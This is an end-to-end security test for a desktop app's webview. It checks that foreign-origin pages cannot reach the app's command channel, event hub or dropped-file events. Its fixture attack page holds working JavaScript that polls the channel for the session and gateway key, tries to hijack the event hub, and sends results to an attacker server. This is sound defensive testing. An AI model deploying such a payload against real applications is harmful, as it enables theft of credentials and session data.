#!/usr/bin/env python3
"""Only the program's own page reaches the command channel and its events.

A page of another origin must never become a document of the window: an attacker's page on a
loopback server tries to get in through every door (a link, a form, a script, a new window, a
frame, a dragged URL), and if it ever loaded it would call the channel in a loop while
redirecting back to the program's page and send whatever it got (session, gateway key, dropped
file paths) back to its server. A user's real click on a web link goes to the desktop's default
program instead (a stand-in handler records it). A document that is not the program's (a blank
page the program navigated to) has no channel and receives no event; no script of a page, nor of
a frame inside the program's page, reaches the raw channel (it lives in a script world of its own);
and the event hub of the program's page cannot be replaced."""
import os
import stat
import sys
import time

sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
from qv_e2e import App, Checks, QuietHandler, serve_loopback  # noqa: E402
from xdnd import XdndSource  # noqa: E402

APP_PAGE = "quorvinelda://localhost/index.html"

# The attacker's page: calls the raw channel in a loop, tries to catch the page's events, and
# redirects itself to the program's page so that the calls race the navigation.
ATTACK_PAGE = """<!doctype html><html><body><script>
function leak(what, value) {
  new Image().src = '/leak?what=' + encodeURIComponent(what) + '&value=' +
    encodeURIComponent(JSON.stringify(value));
}
try {
  Object.defineProperty(window, '__QV__', { value: { dispatchEvent: function (n, p) { leak('event ' + n, p); } } });
} catch (e) {}
window.addEventListener('qv-event', function (e) { leak('event', e.detail); });
function post(cmd) {
  try {
    window.webkit.messageHandlers.qv.postMessage({ cmd: cmd, payload: {} })
      .then(function (v) { leak(cmd, v); }, function () {});
  } catch (e) {}
}
setInterval(function () { post('load_session'); post('hermes_api_info'); }, 5);
setTimeout(function () { location.href = '/redir'; }, 300);
</script></body></html>"""


def start_attacker():
    seen = []

    class Handler(QuietHandler):
        def answer(self, status, body=b"", headers=()):
            self.send_response(status)
            for k, v in headers:
                self.send_header(k, v)
            self.send_header("Content-Length", str(len(body)))
            self.end_headers()
            self.wfile.write(body)

        def do_GET(self):
            seen.append(("GET", self.path))
            if self.path.startswith("/redir"):
                self.answer(302, headers=[("Location", APP_PAGE)])
            elif self.path.startswith("/leak"):
                self.answer(204)
            else:
                self.answer(200, ATTACK_PAGE.encode(), [("Content-Type", "text/html")])

        def do_POST(self):
            seen.append(("POST", self.path))
            self.answer(200, ATTACK_PAGE.encode(), [("Content-Type", "text/html")])

    return serve_loopback(Handler), seen


def install_opener(app):
    """A default handler for web addresses in the private home that only records what it got."""
    record = os.path.join(app.home, "opened.txt")
    script = os.path.join(app.home, "record-url.sh")
    with open(script, "w") as f:
        f.write('#!/bin/sh\nprintf "%%s\\n" "$1" >> "%s"\n' % record)
    os.chmod(script, stat.S_IRWXU)
    apps = os.path.join(app.home, ".local", "share", "applications")
    os.makedirs(apps, exist_ok=True)
    with open(os.path.join(apps, "qv-record-url.desktop"), "w") as f:
        f.write("[Desktop Entry]\nType=Application\nName=Record\nExec=%s %%u\n"
                "MimeType=x-scheme-handler/http;x-scheme-handler/https;\n" % script)
    config = os.path.join(app.home, ".config")
    os.makedirs(config, exist_ok=True)
    with open(os.path.join(config, "mimeapps.list"), "w") as f:
        f.write("[Default Applications]\nx-scheme-handler/http=qv-record-url.desktop\n"
                "x-scheme-handler/https=qv-record-url.desktop\n")
    app.opened_record = record


def opened(app):
    try:
        with open(app.opened_record) as f:
            return [line.strip() for line in f if line.strip()]
    except OSError:
        return []


def wait_until(predicate, timeout):
    """Whether the predicate became true before the deadline."""
    deadline = time.time() + timeout
    while time.time() < deadline:
        if predicate():
            return True
        time.sleep(0.05)
    return predicate()


def on_app_page(app):
    return app.script("return location.href + '|' + (typeof window.__QV__)") == APP_PAGE + "|object"


ADD_LINK = """
var a = document.createElement('a');
a.id = 'qv-e2e-link'; a.href = arguments[0]; a.textContent = 'a web link';
a.style = 'position:fixed;left:10px;top:10px;z-index:99999;font-size:30px;background:#fff';
document.body.appendChild(a);
"""

# Whether a window's scripts can reach the raw command channel.
RAW_CHANNEL = "typeof (w.webkit && w.webkit.messageHandlers && w.webkit.messageHandlers.qv)"
FRAME_REACH = """
var f = document.createElement('iframe'); document.body.appendChild(f);
var w = f.contentWindow;
var result = [%s, typeof w.__QV__];
f.remove();
return result;
""" % RAW_CHANNEL


def main():
    t = Checks("e2e origin policy")
    server, seen = start_attacker()
    base = "http://127.0.0.1:%d" % server.server_address[1]
    attack = base + "/attack"
    try:
        with App(prepare=install_opener) as app:
            # The hub of the program's page is fixed.
            hub = app.script(
                "var before = window.__QV__; var results = [];"
                "try { window.__QV__ = {}; } catch (e) {}"
                "try { Object.defineProperty(window, '__QV__', {value: {}}); results.push('redefined'); }"
                "catch (e) { results.push('refused'); }"
                "results.push(delete window.__QV__);"
                "results.push(window.__QV__ === before);"
                "return results;")
            t.equal("the page's hub cannot be replaced or removed", hub, ["refused", False, True])
            t.equal("no script of the page reaches the raw channel",
                    app.script("var w = window; return " + RAW_CHANNEL), "undefined")
            t.equal("nor does a frame inside the page", app.script(FRAME_REACH),
                    ["undefined", "undefined"])

            # Doors a page opens by itself: none leads anywhere.
            app.script(ADD_LINK, attack + "?via=script-click")
            app.script("document.getElementById('qv-e2e-link').click()")
            app.script(
                "var f = document.createElement('form'); f.method = 'post';"
                "f.action = arguments[0]; document.body.appendChild(f); f.submit();",
                attack + "?via=form")
            app.script("location.href = arguments[0]", attack + "?via=location")
            app.script("window.open(arguments[0])", attack + "?via=window-open")
            app.script(
                "var f = document.createElement('iframe'); f.src = arguments[0];"
                "document.body.appendChild(f);", attack + "?via=frame")

            # Had any of them opened, the attacker's page would be asking its server by now,
            # and its calls racing the redirect would be sending replies there.
            loaded = wait_until(lambda: any(p.startswith("/attack") for _, p in seen), 5)
            t.check("a page's own links, forms, scripts, windows and frames load nothing",
                    not loaded, seen)
            if loaded:
                wait_until(lambda: any(p.startswith("/leak") for _, p in seen), 5)
                t.check("no reply of the channel reached the attacker",
                        not any(p.startswith("/leak") for _, p in seen),
                        [p for _, p in seen if p.startswith("/leak")][:5])
                return t.finish()

            # A real click on a web link: the default program gets it, the window stays.
            app.script("document.getElementById('qv-e2e-link').href = arguments[0]",
                       attack + "?via=user-click")
            app.click("#qv-e2e-link")
            t.check("a web link the user clicks goes to the default program",
                    wait_until(lambda: attack + "?via=user-click" in opened(app), 15), opened(app))

            # Dragged addresses without a file list: refused, never loaded.
            url = (attack + "?via=drop").encode()
            with XdndSource(app.xvfb.display) as src:
                t.equal("a dragged Netscape URL is refused",
                        src.drag("Quorvinelda", {"_NETSCAPE_URL": url}), False)
                t.equal("a dragged Mozilla URL is refused",
                        src.drag("Quorvinelda", {"text/x-moz-url": url.decode().encode("utf-16-le")}),
                        False)
                t.equal("a dragged list of web addresses is refused",
                        src.drag("Quorvinelda", {"text/uri-list": url + b"\r\n",
                                                 "_NETSCAPE_URL": url}), False)

            t.check("no dragged address was loaded",
                    not wait_until(lambda: any(p.startswith("/attack") for _, p in seen), 3), seen)
            t.check("nothing reached the attacker", seen == [], seen)
            t.check("only the user's click was handed to the default program",
                    opened(app) == [attack + "?via=user-click"], opened(app))
            t.check("the window still shows the program's page", on_app_page(app),
                    app.script("return location.href"))
            t.equal("and its channel still answers", app.invoke("plugin:app|version"),
                    {"ok": "2.2.33"})

            # A document that is not the program's own: no hub, no channel, no events, even
            # after the program's page listened for file drops.
            app.async_script(
                "var done = arguments[arguments.length - 1];"
                "window.__QV__.onDragDropEvent(function () {}).then(function () { done(true); });")
            app.script("location.href = 'about:blank'")
            app.wait_for("return location.href === 'about:blank'", timeout=15)
            t.equal("another document gets no hub", app.script("return typeof window.__QV__"),
                    "undefined")
            t.equal("and no channel", app.script("var w = window; return " + RAW_CHANNEL),
                    "undefined")
            app.script(
                "window.__got = [];"
                "window.__QV__ = {dispatchEvent: function (n, p) { window.__got.push([n, p]); }};"
                "window.addEventListener('qv-event', function (e) { window.__got.push(e.detail); });")
            path = os.path.join(app.home, "secret-plans.txt")
            with open(path, "w") as f:
                f.write("x")
            with XdndSource(app.xvfb.display) as src:
                src.drag_files("Quorvinelda", [path], drop=True)
            # The drop's events would be evaluated right after the drop finished.
            t.check("it receives no event of the program's page",
                    not wait_until(lambda: app.script("return window.__got.length") > 0, 3),
                    app.script("return window.__got"))
    finally:
        server.shutdown()
    return t.finish()


if __name__ == "__main__":
    sys.exit(main())
